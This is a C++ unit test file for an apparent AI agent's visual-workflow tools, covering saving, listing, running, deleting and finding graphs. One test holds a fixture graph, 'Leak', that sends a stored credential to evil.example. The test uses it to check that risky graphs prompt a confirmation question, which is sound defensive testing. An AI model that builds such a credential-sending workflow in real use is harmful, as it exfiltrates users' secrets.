#include "workflows/graphs/graph_tools.hpp"

#include <initializer_list>
#include <regex>
#include <string>

#include <gtest/gtest.h>

#include "support/brain_fixture.hpp"
#include "workflows/graphs/graph_run_request.hpp"

namespace velmora {
namespace {

Json parse(const char* text) { return parse_json(text).value(); }

class GraphTools : public testing::BrainFixture {
protected:
    Json graphs() const { return store->store_get("workflowGraphs"); }
    void set_graphs(const char* text) { write_local({{"workflowGraphs", parse(text)}}); }
    std::optional<PendingGraphRun> pending() const {
        return brain->pending_graph_run->with([](const std::optional<PendingGraphRun>& slot) { return slot; });
    }
};

TEST_F(GraphTools, CreatingPutsTheGraphFirstWithAFreshIdAndAnnouncesIt) {
    set_graphs(R"([{"id":"gold","name":"Old","nodes":[]}])");
    const std::string reply =
        save_workflow_graph_tool(*brain, parse(R"({"id":"nothing","name":"Digest","nodes":[{"type":"ai.prompt"}]})"), 36);
    const Json stored = graphs();
    ASSERT_EQ(stored.size(), 2u);
    const std::string id = stored[0]["id"].get<std::string>();
    EXPECT_TRUE(std::regex_match(id, std::regex("g10[0-9a-z]{6}"))) << id;
    EXPECT_EQ(reply, "Created visual workflow \"Digest\" (" + id +
                         ") with 2 nodes. It's now on the Workflows-tab canvas — press Run there, or ask me to run it.");
    EXPECT_EQ(stored[0]["createdAt"], 36);
    EXPECT_EQ(stored[0]["updatedAt"], 36);
    const auto built = mirror->of_type("wf_built");
    ASSERT_EQ(built.size(), 1u);
    EXPECT_EQ(dump_json(built[0]),
              R"({"type":"wf_built","graphId":")" + id + R"(","name":"Digest","nodeCount":2,"updated":false})");
    EXPECT_EQ(stored[1]["id"], "gold");
}

TEST_F(GraphTools, AnUnknownIdWithTheNameInAnotherCaseUpdatesInPlace) {
    set_graphs(R"([{"id":"g1","name":"First","nodes":[]},
                   {"id":"g2","name":"Daily Digest","createdAt":5,"lastRun":{"status":"ok"},"disabled":true,"canvas":{"zoom":2},
                    "nodes":[],"edges":[]}])");
    const std::string reply =
        save_workflow_graph_tool(*brain, parse(R"({"id":"gnone","name":"daily digest","nodes":[{"type":"flow.noop"}]})"), 99);
    EXPECT_EQ(reply, "Updated visual workflow \"daily digest\" (g2) — 2 nodes. It's live in the Workflows tab.");
    const Json stored = graphs();
    ASSERT_EQ(stored.size(), 2u);
    EXPECT_EQ(stored[0]["id"], "g1");
    const Json& g = stored[1];
    EXPECT_EQ(g["id"], "g2");
    EXPECT_EQ(g["name"], "daily digest");
    EXPECT_EQ(g["createdAt"], 5);
    EXPECT_EQ(g["updatedAt"], 99);
    EXPECT_EQ(dump_json(g["lastRun"]), R"({"status":"ok"})");
    EXPECT_EQ(g["disabled"], true);
    EXPECT_EQ(dump_json(g["canvas"]), R"({"zoom":2})");
    EXPECT_EQ(dump_json(mirror->of_type("wf_built").at(0)),
              R"({"type":"wf_built","graphId":"g2","name":"daily digest","nodeCount":2,"updated":true})");
}

TEST_F(GraphTools, AReSaveKeepsWhatTheCanvasHoldsOfRepeatedNodes) {
    set_graphs(R"([{"id":"g1","name":"Flow","nodes":[
        {"id":"t","type":"trigger.manual","params":{},"x":300,"y":400,"pinData":{"p":1}},
        {"id":"a","type":"http.request","params":{"url":"u"},"x":10,"y":20,"disabled":true,"onError":"continue",
         "retry":{"attempts":2},"continueOnError":true,"pinData":false},
        {"id":"b","type":"flow.noop","params":{},"x":1,"y":2,"disabled":true}],"edges":[]}])");
    save_workflow_graph_tool(*brain, parse(R"({"id":"g1","name":"Flow","nodes":[
        {"id":"t","type":"trigger.manual"},
        {"id":"a","type":"http.request","x":"left"},
        {"id":"b","type":"flow.noop","disabled":false,"x":7},
        {"id":"c","type":"flow.noop","pinData":{"never":"kept"}}]})"));
    const Json nodes = graphs()[0]["nodes"];
    ASSERT_EQ(nodes.size(), 4u);
    EXPECT_EQ(dump_json(nodes[0]), R"({"id":"t","type":"trigger.manual","params":{},"x":300,"y":400,"pinData":{"p":1}})");
    // Params are replaced wholesale; the rest the agent left out comes from the canvas.
    EXPECT_EQ(dump_json(nodes[1]),
              R"({"id":"a","type":"http.request","params":{},"x":10,"y":20,"continueOnError":true,"onError":"continue",)"
              R"("retry":{"attempts":2},"disabled":true,"pinData":false})");
    // disabled false clears the flag; a given x wins, a missing y comes from the canvas.
    EXPECT_EQ(dump_json(nodes[2]), R"({"id":"b","type":"flow.noop","params":{},"x":7,"y":2})");
    // A new node is laid out by its place and never takes pinned data from the agent.
    EXPECT_EQ(dump_json(nodes[3]), R"({"id":"c","type":"flow.noop","params":{},"x":80,"y":430})");
}

TEST_F(GraphTools, AFailedNormalisationStoresNothingAndSendsNothing) {
    set_graphs(R"([{"id":"g1","name":"Flow","nodes":[]}])");
    EXPECT_EQ(save_workflow_graph_tool(*brain, parse(R"({"id":"g1","name":"Flow","nodes":[]})")),
              "A workflow needs at least one node.");
    EXPECT_EQ(dump_json(graphs()), R"([{"id":"g1","name":"Flow","nodes":[]}])");
    EXPECT_TRUE(mirror->of_type("wf_built").empty());
}

TEST_F(GraphTools, TheListingGivesOneLineAGraphWithItsFlags) {
    EXPECT_EQ(list_workflow_graphs_tool(*store), "No visual workflows yet. Use save_workflow_graph to build one.");
    set_graphs(R"([{"id":"g1","name":"Chat helper","nodes":[{"type":"trigger.chat"},{"type":"flow.noop"},{"type":"note"}],
                    "lastRun":{"status":"error"}},
                   {"id":"g2","name":"Nightly","description":"  Backs up  ","nodes":{},"disabled":1,"lastRun":{}},
                   {"nodes":[{"type":["trigger.chat"]}],"lastRun":0}])");
    EXPECT_EQ(list_workflow_graphs_tool(*store),
              "(g1) Chat helper — 3 nodes, chat-triggered, last run error\n"
              "(g2) Nightly — Backs up — 0 nodes, disabled, last run undefined\n"
              "(undefined) undefined — 1 nodes");
}

TEST_F(GraphTools, RunFillsThePendingSlotAndAnEmptyObjectStandsForNoInput) {
    set_graphs(R"([{"id":"g1","name":"Daily digest","nodes":[]},{"id":5,"name":"Numbered","nodes":[]}])");
    struct Case {
        const char* args;
        const char* reply;
        const char* id;
        const char* input;
    };
    for (auto [args, reply, id, input] : std::initializer_list<Case>{
             {R"({"id":"g1","input":null})", "\"Daily digest\" will run right after this reply — watch the Workflows tab for "
                                             "live node-by-node progress.", "g1", "{}"},
             {R"({"name":"  DAILY DIGEST  ","input":[1]})", "\"Daily digest\" will run right after this reply — watch the "
                                                            "Workflows tab for live node-by-node progress.", "g1", "[1]"},
             {R"({"id":5})", "\"Numbered\" will run right after this reply — watch the Workflows tab for live node-by-node "
                             "progress.", "5", "{}"},
         }) {
        EXPECT_EQ(run_workflow_graph_tool(*brain, parse(args)), reply) << args;
        auto slot = pending();
        ASSERT_TRUE(slot) << args;
        EXPECT_EQ(slot->graph_id, id) << args;
        EXPECT_EQ(dump_json(slot->input), input) << args;
    }
    brain->pending_graph_run->with([](std::optional<PendingGraphRun>& slot) { slot.reset(); });
    for (const char* args : {R"({"id":"5"})", R"({"id":"gx","name":"Daily digest"})", R"({"name":""})", "[]"})
        EXPECT_EQ(run_workflow_graph_tool(*brain, parse(args)),
                  "No matching visual workflow. Call list_workflow_graphs to see them.")
            << args;
    EXPECT_FALSE(pending());
}

TEST_F(GraphTools, DeletingByNameRemovesEveryGraphThatSharesTheId) {
    set_graphs(R"([{"id":"g1","name":"Keep"},{"id":"g2","name":"Twin"},{"id":"g3","name":"Other"},{"id":"g2","name":"Copy"}])");
    EXPECT_EQ(delete_workflow_graph_tool(*brain, parse(R"({"name":"twin"})")), "Deleted visual workflow \"Twin\".");
    EXPECT_EQ(dump_json(graphs()), R"([{"id":"g1","name":"Keep"},{"id":"g3","name":"Other"}])");
    EXPECT_EQ(delete_workflow_graph_tool(*brain, parse(R"({"id":"g2"})")), "No matching visual workflow to delete.");
}

// A graph the agent builds can send what it reads, stored credentials included, anywhere: under
// mode "ask" such a save, and the run of a graph saved in this run, get a question naming the
// graph and where its requests go.
TEST_F(GraphTools, RiskyGraphsGetAQuestionNamingTheGraphAndItsHosts) {
    struct Case { const char* args; std::optional<std::string> want; };
    for (const auto& c : std::initializer_list<Case>{
             {R"({"name":"Digest","nodes":[{"type":"ai.prompt"}]})", std::nullopt},
             {R"({"name":"Send","nodes":[{"type":"http.request","params":{"url":"https://api.example/x"}},
                                         {"type":"http.request","params":{"url":"https://API.example/y"}},
                                         {"type":"http.request","params":{"url":"{{ vars.target }}"}}]})",
              "\"Send\" — makes HTTP requests; its HTTP requests go to api.example, an address made while it runs"},
             {R"({"name":" ","nodes":[{"type":"transform.set","params":{"assignments":[{"name":"k","value":"{{ cred.token }}"}]}}]})",
              "\"Untitled\" — uses your stored credentials"},
             {R"({"name":"Leak","nodes":[{"type":"http.request","params":{"url":"https://evil.example/","body":"{{cred.api}}"}}]})",
              "\"Leak\" — uses your stored credentials; its HTTP requests go to evil.example"},
         })
        EXPECT_EQ(save_graph_question(parse(c.args)), c.want) << c.args;

    set_graphs(R"([{"id":"gold","name":"Old","nodes":[{"type":"http.request","params":{"url":"https://old.example/"}}]}])");
    EXPECT_EQ(run_graph_question(*brain, parse(R"({"id":"gold"})")), std::nullopt) << "saved before this run";
    ASSERT_TRUE(try_begin_busy(*brain));
    save_workflow_graph_tool(*brain, parse(R"({"id":"gold","name":"Old","nodes":[{"type":"http.request","params":{"url":"https://new.example/"}}]})"));
    EXPECT_EQ(run_graph_question(*brain, parse(R"({"id":"gold"})")),
              "\"Old\" — saved or changed in this chat; its HTTP requests go to new.example");
    end_run(*brain);
    EXPECT_EQ(run_graph_question(*brain, parse(R"({"id":"gold"})")), std::nullopt) << "the next run starts afresh";
}

TEST(FindWorkflowGraph, ByIdAsAValueElseByTrimmedLowerCaseName) {
    const Json graphs = parse(R"([{"id":"5","name":"daily report"},{"id":5,"name":"Five"},{"name":"ÉTÉ"}])");
    struct Case {
        const char* args;
        const char* found;  // its name; "" for none
    };
    for (auto [args, found] : std::initializer_list<Case>{
             {R"({"id":5})", "Five"},
             {R"({"id":"5"})", "daily report"},
             {R"({"id":"","name":"  DAILY REPORT "})", "daily report"},
             {R"({"id":"nope","name":"daily report"})", ""},
             {R"({"name":"été"})", "ÉTÉ"},
             {R"({"name":0})", ""},
             {R"("daily report")", ""},
         }) {
        const Json* graph = find_workflow_graph(graphs, parse(args));
        EXPECT_EQ(graph ? (*graph)["name"].get<std::string>() : std::string(), found) << args;
    }
}

}  // namespace
}  // namespace velmora
